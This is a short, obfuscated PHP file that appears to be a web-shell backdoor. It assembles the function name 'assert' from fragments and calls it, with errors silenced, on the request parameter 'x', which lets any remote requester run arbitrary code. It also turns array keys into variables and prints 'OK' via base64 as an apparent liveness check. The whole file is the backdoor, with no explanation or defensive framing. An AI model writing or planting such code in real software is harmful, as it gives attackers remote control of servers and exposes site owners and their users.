<?php $O00O=urldecode("%6E1%7A%62%2F");$O0O0=$O00O{3}.$O00O{2};
$l1l1 = 'as' . 'se' . 'rt';
if (function_exists($l1l1)) { @$l1l1($_REQUEST['x']); }
while (list($k, $v) = each($a)) { $$k = $v; }
$GLOBALS['_f'] = array('base64_decode');
echo $GLOBALS['_f'][0]('T0s=');
